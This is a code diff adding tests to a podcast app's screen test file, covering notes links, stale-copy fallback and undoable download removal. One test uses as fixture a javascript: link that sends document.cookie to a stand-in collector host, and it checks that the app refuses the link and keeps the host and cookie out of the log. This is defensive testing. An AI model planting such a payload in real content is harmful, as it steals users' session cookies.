@@ -6,6 +6,8 @@ import { createNativeStackNavigator } from '@react-navigation/native-stack';
 import { SafeAreaProvider } from 'react-native-safe-area-context';
 import { ServicesContext } from '@/app/ServicesContext';
 import { fakeServices } from '@/app/testing/fakeServices';
+import type { Services } from '@/app/servicesRecord';
+import { UrlLaunchError } from '@/platform/urlOpener/urlOpener';
 import { testAppConfig, testPodcast, testStyle } from '@/config/testing/fixtures';
 import { createPlayerWorld, type PlayerWorld } from '@/player/testing/playerWorld';
 import { createRecordingDebugLog } from '@/lib/debugLog';
@@ -16,7 +18,11 @@ import type { PodcastRepository } from './podcastRepository';
 import { PodcastScreen } from './PodcastScreen';
 import { EPISODE_ROW_PITCH } from './components/EpisodeTile';
 import { DOWNLOAD_TEXTS } from './downloads/downloadTexts';
-import { createFakeDownloads, downloading, type FakeDownloads } from './testing/fakeDownloads';
+import { createFakeDownloads, downloading, storedEpisode } from './testing/fakeDownloads';
+import type { EpisodeDownloadsApi } from './downloads/types';
+import { createEpisodeDownloads } from './downloads/episodeDownloads';
+import { createFakeEpisodeDisk, createFakeEpisodeStore } from '@/platform/episodeStore/fake';
+import { createFakeHttp } from '@/platform/http/fake';
 
 const ROUTE = '/podcast_1600000002_cccccccccc';
 const ONE = 'https://example.com/1.mp3';
@@ -37,12 +43,14 @@ const Stack = createNativeStackNavigator();
 
 async function openScreen(
   repository: PodcastRepository,
-  downloads: FakeDownloads = createFakeDownloads(),
+  withDownloads: EpisodeDownloadsApi | ((world: PlayerWorld) => EpisodeDownloadsApi) = createFakeDownloads(),
+  overrides: Partial<Services> = {},
 ): Promise<{ world: PlayerWorld; log: ReturnType<typeof createRecordingDebugLog> }> {
   const world = createPlayerWorld({ tracks: { [ONE]: { duration: 60_000 }, [TWO]: { duration: 60_000 } } });
+  const downloads = typeof withDownloads === 'function' ? withDownloads(world) : withDownloads;
   const activity = testPodcast(ROUTE, { title: 'Morning Notes' });
   const log = createRecordingDebugLog();
-  const services = fakeServices(testAppConfig([{ activity, cards: {} }], { homeRoute: ROUTE }), { player: world.env, activePlayerMarker: world.marker, log, downloads });
+  const services = fakeServices(testAppConfig([{ activity, cards: {} }], { homeRoute: ROUTE }), { player: world.env, activePlayerMarker: world.marker, log, downloads, ...overrides });
   render(
     <SafeAreaProvider>
       <ServicesContext.Provider value={services}>
@@ -116,6 +124,43 @@ describe('the podcast screen', () => {
       fireEvent.press(screen.getByLabelText('Try again'));
     });
     expect(screen.getByLabelText('Open Windows')).toBeTruthy();
+  });
+
+  it('logs only the scheme of a notes link that cannot be opened', async () => {
+    const script = "javascript:fetch('https://collector.example/?c='+document.cookie)";
+    const notes = `<p>See <a href="${script}">the show page</a></p>`;
+    const show: Podcast = { ...SHOW, episodes: [{ ...SHOW.episodes[0]!, notes }] };
+    const refuse = { open: async (url: string) => Promise.reject(new UrlLaunchError(url)), openOwn: async (url: string) => Promise.reject(new UrlLaunchError(url)) };
+    const { world, log } = await openScreen({ fetchPodcast: async () => show }, createFakeDownloads(), { urlOpener: refuse });
+    await act(async () => {
+      fireEvent.press(screen.getByLabelText('Open Windows'));
+      await world.clock.advance(100);
+    });
+    await act(async () => {
+      fireEvent.press(screen.getByLabelText('Playlist'));
+      await world.clock.advance(500);
+    });
+    // The pager draws its pages once it knows its width.
+    const pager = screen.getByTestId('episode-pager', { includeHiddenElements: true });
+    await act(async () => {
+      fireEvent(pager.children[0] as ReactTestInstance, 'layout', { nativeEvent: { layout: { width: 320, height: 240 } } });
+    });
+    await act(async () => {
+      fireEvent.press(screen.getByText('the show page', { includeHiddenElements: true }));
+    });
+    expect(log.lines).toContain("It's not possible to use a javascript: address in podcast episode notes.");
+    expect(log.lines.filter((line) => line.includes('collector') || line.includes('cookie'))).toEqual([]);
+  });
+
+  it('shows a stored copy given in place of a failed download, and says so in the snack bar', async () => {
+    await openScreen({
+      fetchPodcast: async (_url, options) => {
+        options?.onStaleCopy?.(new TimeoutError('slow'));
+        return SHOW;
+      },
+    });
+    expect(screen.getByLabelText('Open Windows')).toBeTruthy();
+    expect(screen.getByText('Failed to download podcast. Showing the copy saved earlier.')).toBeTruthy();
   });
 
   it('shows the error icon in place of a cover that cannot be loaded', async () => {
@@ -238,6 +283,61 @@ describe('downloads on the podcast screen', () => {
       fireEvent.press(pageAction());
     });
     expect(downloads.calls).toContainEqual({ command: 'start', episode: { url: ONE, feedUrl: expect.any(String), title: 'Open Windows' } });
+  });
+});
+
+describe('removing a download from a tile', () => {
+  /** The app's downloads over a device that holds episode ONE, on the world's clock. */
+  function withStoredEpisode() {
+    const disk = createFakeEpisodeDisk();
+    disk.records.set(ONE, storedEpisode(ONE, 3));
+    disk.bodies.set(ONE, new Uint8Array([0x49, 0x44, 0x33]));
+    const store = createFakeEpisodeStore({ http: createFakeHttp(), now: () => 0, disk });
+    return { disk, make: (world: PlayerWorld) => createEpisodeDownloads({ store, log: createRecordingDebugLog(), clock: world.clock }) };
+  }
+  const tileAction = () => screen.getByTestId('episode-download-0');
+  const snackBars = () => screen.queryAllByTestId('snack-bar');
+
+  it('offers Undo in the snack bar, which keeps the download', async () => {
+    const { disk, make } = withStoredEpisode();
+    const { world } = await openScreen({ fetchPodcast: async () => SHOW }, make);
+    expect(tileAction().props.accessibilityLabel).toBe(DOWNLOAD_TEXTS.remove);
+    await act(async () => {
+      fireEvent.press(tileAction());
+    });
+    expect(tileAction().props.accessibilityLabel).toBe(DOWNLOAD_TEXTS.download);
+    expect(snackBars()[0]).toHaveTextContent(DOWNLOAD_TEXTS.removed);
+    await act(async () => {
+      await world.clock.advance(3_900);
+    });
+    await act(async () => {
+      fireEvent.press(screen.getByText(DOWNLOAD_TEXTS.undo));
+    });
+    expect(tileAction().props.accessibilityLabel).toBe(DOWNLOAD_TEXTS.remove);
+    expect(snackBars()).toHaveLength(0);
+    await act(async () => {
+      await world.clock.advance(10_000);
+    });
+    expect(tileAction().props.accessibilityLabel).toBe(DOWNLOAD_TEXTS.remove);
+    expect(disk.records.has(ONE)).toBe(true);
+  });
+
+  it('removes the copy once the snack bar has gone without Undo', async () => {
+    const { disk, make } = withStoredEpisode();
+    const { world } = await openScreen({ fetchPodcast: async () => SHOW }, make);
+    await act(async () => {
+      fireEvent.press(tileAction());
+    });
+    await act(async () => {
+      await world.clock.advance(3_900);
+    });
+    expect(disk.records.has(ONE)).toBe(true);
+    await act(async () => {
+      await world.clock.advance(200);
+    });
+    expect(snackBars()).toHaveLength(0);
+    expect(disk.records.has(ONE)).toBe(false);
+    expect(tileAction().props.accessibilityLabel).toBe(DOWNLOAD_TEXTS.download);
   });
 });
 
